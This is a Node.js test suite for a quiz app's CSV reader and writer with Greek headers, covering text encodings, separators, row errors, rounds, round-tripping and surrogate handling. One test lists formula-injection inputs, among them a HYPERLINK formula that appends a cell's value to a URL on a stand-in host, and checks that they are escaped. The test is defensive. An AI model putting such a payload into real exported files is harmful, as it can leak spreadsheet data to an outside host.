// The spreadsheet reader on its own: bytes to text, text to questions and
// the errors a host has to fix.
import { test } from 'node:test';
import assert from 'node:assert/strict';
import { readFileSync } from 'node:fs';
import { decodeBytes, readQuestions, roundsOf, writeQuestions } from '../src/csv.js';

// Windows-1253 bytes for a text, built from the decoder itself.
const to1253 = (() => {
  const d = new TextDecoder('windows-1253');
  const map = new Map();
  for (let b = 0x80; b < 0x100; b++) map.set(d.decode(new Uint8Array([b])), b);
  return (s) => Uint8Array.from(Array.from(s), (c) => (c.charCodeAt(0) < 0x80 ? c.charCodeAt(0) : map.get(c)));
})();

const HEAD = 'γύρος;ερώτηση;Α;Β;Γ;Δ;σωστή;χρόνος;πόντοι';
const plain = (r) =>
  r.questions.map((x) => [x.line, x.round, x.q.text, x.q.answers.join('|'), x.q.correct, x.q.time, x.q.points]);
const errs = (r) => r.errors.map((e) => e.line);

test('bytes become text: UTF-8 with and without a byte-order mark, UTF-16, else Windows-1253', () => {
  const text = 'ερώτηση;Α\r\nΠοιο;Ναι';
  const utf8 = new TextEncoder().encode(text);
  const utf16 = new Uint8Array([0xff, 0xfe, ...new Uint8Array(Uint16Array.from(text, (c) => c.charCodeAt(0)).buffer)]);
  const cases = [
    ['UTF-8', utf8],
    ['UTF-8 with BOM', new Uint8Array([0xef, 0xbb, 0xbf, ...utf8])],
    ['UTF-16LE with BOM', utf16],
    ['Windows-1253', to1253(text)],
  ];
  for (const [name, bytes] of cases) assert.equal(decodeBytes(bytes), text, name);
  // Bytes valid in neither stay readable: Windows-1253 maps almost every byte.
  assert.equal(decodeBytes(new Uint8Array([0x41, 0xe1])), 'Aα');
});

test('separators, quotes and line breaks in fields give the same questions', () => {
  const want = [
    [2, 'Ιστορία', 'Ποιος; Πότε;', 'Α, ή|"Β"|Γ|Δ', 1, 30, 2],
    [3, 'Ιστορία', 'Δύο\nγραμμές', 'x|y||', 0, 0, 1],
  ];
  const cases = {
    semicolon: HEAD + '\r\nΙστορία;"Ποιος; Πότε;";"Α, ή";"""Β""";Γ;Δ;Β;30;2\r\n;"Δύο\r\nγραμμές";x;y;;;α;;\r\n',
    comma: HEAD.replace(/;/g, ',') + '\nΙστορία,"Ποιος; Πότε;","Α, ή","""Β""",Γ,Δ,Β,30,2\n,"Δύο\nγραμμές",x,y,,,α,,\n',
    tab:
      HEAD.replace(/;/g, '\t') +
      '\nΙστορία\t"Ποιος; Πότε;"\tΑ, ή\t"""Β"""\tΓ\tΔ\tΒ\t30\t2\n\t"Δύο\nγραμμές"\tx\ty\t\t\tα\t\t\n',
    'BOM and spaces around quoted fields':
      '\ufeff' + HEAD + '\nΙστορία; "Ποιος; Πότε;" ;"Α, ή";"""Β""";Γ;Δ; Β ;30;2\n;"Δύο\nγραμμές";x;y;;;α;;',
  };
  for (const [name, text] of Object.entries(cases)) {
    const r = readQuestions(text);
    assert.deepEqual(r.errors, [], name);
    assert.deepEqual(plain(r), want, name);
  }
});

test('English headers in any order, Latin letters for the right answer, empty lines skipped', () => {
  const text = 'Question,Correct,A,B,Points\n\n"Q1",a,one,two,\n\n\nQ2,B,one,two,5\n';
  const r = readQuestions(text);
  assert.deepEqual(r.errors, []);
  assert.deepEqual(plain(r), [
    [3, '', 'Q1', 'one|two||', 0, 0, 1],
    [6, '', 'Q2', 'one|two||', 1, 0, 5],
  ]);
});

test('every bad row is reported with its line, and only good rows are kept', () => {
  const rows = [
    'Γ1;Καλή;α;β;γ;δ;Γ;;', // 2: good
    'Γ1;Ποιο είναι;το σωστό;α;β;γ;δ;Α;10;1', // 3: an unquoted Greek question mark: one field too many
    'Γ1;Χωρίς σωστή;α;β;γ;δ;;;', // 4
    'Γ1;Λάθος γράμμα;α;β;γ;δ;Ε;;', // 5
    'Γ1;Αριθμός;α;β;γ;δ;2;;', // 6: digits are not letters
    'Γ1;Κενή σωστή;α;β;;;Γ;;', // 7: Γ has no text
    'Γ1;Μία απάντηση;α;;;;Α;;', // 8
    ';;α;β;γ;δ;Α;;', // 9: no question
    'Γ1;Χρόνος;α;β;γ;δ;Α;μισό λεπτό;', // 10
    'Γ1;Πόντοι;α;β;γ;δ;Α;;1,5', // 11: a whole number is asked for
    'Γ1;Κομμένη;α;β', // 12: short row: the right answer is missing
    'Γ2;Καλή 2;α;β;;;Β', // 13: short row with all it needs
    'Γ2;"Ανοιχτά εισαγωγικά;α;β;γ;δ;Α;;', // 14: never closed, so all that follows is one field
    'Γ2;Καλή 3;α;β;;;Β',
  ];
  const r = readQuestions(HEAD + '\n' + rows.join('\n'));
  assert.deepEqual(errs(r), [3, 4, 5, 6, 7, 8, 9, 10, 11, 12, 14]);
  assert.deepEqual(
    plain(r).map((q) => [q[0], q[2]]),
    [
      [2, 'Καλή'],
      [13, 'Καλή 2'],
    ],
  );
  const msg = (line) => r.errors.find((e) => e.line === line).msg;
  assert.match(msg(3), /10 πεδία.*9/);
  assert.match(msg(5), /«Ε» δεν είναι Α, Β, Γ ή Δ/);
  assert.match(msg(10), /«μισό λεπτό» δεν είναι ακέραιος αριθμός δευτερολέπτων/);
  assert.match(msg(11), /«1,5» δεν είναι ακέραιος αριθμός/);
  assert.match(msg(14), /εισαγωγικά/);
});

test('a text without the header row is refused as a whole', () => {
  for (const text of ['Ποιο;α;β;γ;δ;Α\n', 'ερώτηση;Α;σωστή\nQ;a;Α', '', '\n\n']) {
    const r = readQuestions(text);
    assert.equal(r.questions.length, 0, JSON.stringify(text));
    assert.equal(r.errors.length, 1, JSON.stringify(text));
  }
  assert.match(readQuestions('ερώτηση;Α;σωστή\nQ;a;Α').errors[0].msg, /Λείπουν: Β\./);
});

test('rows group into rounds by name; a round left empty stays the one above', () => {
  const text = HEAD + '\n1;Q1;a;b;;;Α\n;Q2;a;b;;;Α\nΜουσική;Q3;a;b;;;Α\n1;Q4;a;b;;;Α';
  const rounds = roundsOf(readQuestions(text).questions);
  assert.deepEqual(
    rounds.map((r) => [r.name, r.questions.map((q) => q.text)]),
    [
      ['', ['Q1', 'Q2', 'Q4']],
      ['Μουσική', ['Q3']],
    ],
  );
});

test('the sample file the page offers reads without errors', () => {
  const bytes = readFileSync(new URL('../src/sample-questions.csv', import.meta.url));
  const r = readQuestions(decodeBytes(bytes));
  assert.deepEqual(r.errors, []);
  assert.equal(r.questions.length, 5);
  assert.deepEqual(
    roundsOf(r.questions).map((x) => x.name),
    ['Γεωγραφία', 'Ιστορία'],
  );
  assert.ok(r.questions[2].q.text.includes('\n'), 'a question over two lines');
  assert.deepEqual(
    r.questions.map((q) => q.line),
    [2, 3, 4, 6, 7],
    'lines counted past it',
  );
});

test('a set written as CSV reads back the same, but for its pictures', () => {
  const set = {
    rounds: [
      {
        name: 'Γεωγραφία',
        questions: [
          {
            text: 'Ποιο; "Το" μεγαλύτερο',
            answers: ['α;β', 'γ\nδ', ' κενό ', ''],
            correct: 1,
            img: 'data:image/png;base64,AAAA',
            time: 30,
            points: 2,
          },
          { text: 'Δεύτερη', answers: ['1', '2', '3', '4'], correct: 3, img: null, time: 0, points: 0 },
        ],
      },
      {
        name: '',
        questions: [{ text: 'Τρίτη', answers: ['x', 'y', '', ''], correct: 0, img: null, time: 90, points: 1 }],
      },
    ],
  };
  const text = writeQuestions(set);
  assert.ok(text.startsWith('\ufeffγύρος;ερώτηση;'));
  const r = readQuestions(text);
  assert.deepEqual(r.errors, []);
  const back = roundsOf(r.questions);
  const want = JSON.parse(JSON.stringify(set.rounds));
  want[0].questions[0].img = null;
  want[0].questions[0].answers[2] = 'κενό'; // cells are read trimmed
  assert.deepEqual(back, want);
});

test('a text a spreadsheet would take as a formula is written as text and read back as it was', () => {
  // [text, its cell in the file]
  const cases = [
    ['=HYPERLINK("http://x.example/?"&B2)', '"\'=HYPERLINK(""http://x.example/?""&B2)"'],
    ['+30 210', "'+30 210"],
    ['-5', "'-5"],
    ['@SUM(A1)', "'@SUM(A1)"],
    ['\t=1', "'\t=1"],
    ["'=1", "''=1"], // a text that itself begins with the guard
    ["''@x", "'''@x"],
    ["'abc", "'abc"], // an apostrophe before no formula sign is the text's own
    ['a=b', 'a=b'],
    ['Ποιο;', '"Ποιο;"'],
  ];
  const row = (text) => ({ text, answers: [text, 'ok', '', ''], correct: 1, img: null, time: 0, points: 1 });
  const set = { rounds: [{ name: '=round', questions: cases.map(([s]) => row(s)) }] };
  const lines = writeQuestions(set).split('\r\n').slice(1, -1);
  cases.forEach(([s, cell], i) => assert.equal(lines[i], "'=round;" + cell + ';' + cell + ';ok;;;Β;0;1', s));
  const r = readQuestions(writeQuestions(set));
  assert.deepEqual(r.errors, []);
  // Cells are read trimmed, so a leading tab goes as any leading space does.
  const want = cases.map(([s]) => row(s.trim()));
  assert.deepEqual(roundsOf(r.questions), [{ name: '=round', questions: want }]);

  // A hand-written sheet's apostrophes stay where no formula sign follows.
  const hand = readQuestions("ερώτηση;Α;Β;σωστή\r\n'Ναι;'=1;''x;Α\r\n");
  assert.deepEqual(hand.questions[0].q.text, "'Ναι");
  assert.deepEqual(hand.questions[0].q.answers.slice(0, 2), ['=1', "''x"]);
});

test('text with a lone surrogate, pasted or decoded from UTF-16, reads as well-formed', () => {
  // [what, cell as it arrives, as it is read]
  const cases = [
    ['lone high', 'Ποιο\ud800;', 'Ποιο\ufffd;'],
    ['lone low', '\udc00x', '\ufffdx'],
    ['reversed pair', '\ude00\ud83d', '\ufffd\ufffd'],
    ['valid pair', 'x😀', 'x😀'],
  ];
  for (const [what, cell, want] of cases) {
    const text = 'γύρος;ερώτηση;Α;Β;σωστή\r\n"' + cell + '";"' + cell + '";"' + cell + '";β;Α\r\n';
    const units = Uint16Array.from({ length: text.length }, (_u, i) => text.charCodeAt(i));
    const utf16 = new Uint8Array([0xff, 0xfe, ...new Uint8Array(units.buffer)]);
    for (const [how, got] of [
      ['pasted', readQuestions(text)],
      ['UTF-16', readQuestions(decodeBytes(utf16))],
    ]) {
      assert.deepEqual(got.errors, [], what + ', ' + how);
      const x = got.questions[0];
      assert.deepEqual([x.round, x.q.text, x.q.answers[0]], [want, want, want], what + ', ' + how);
    }
  }
});
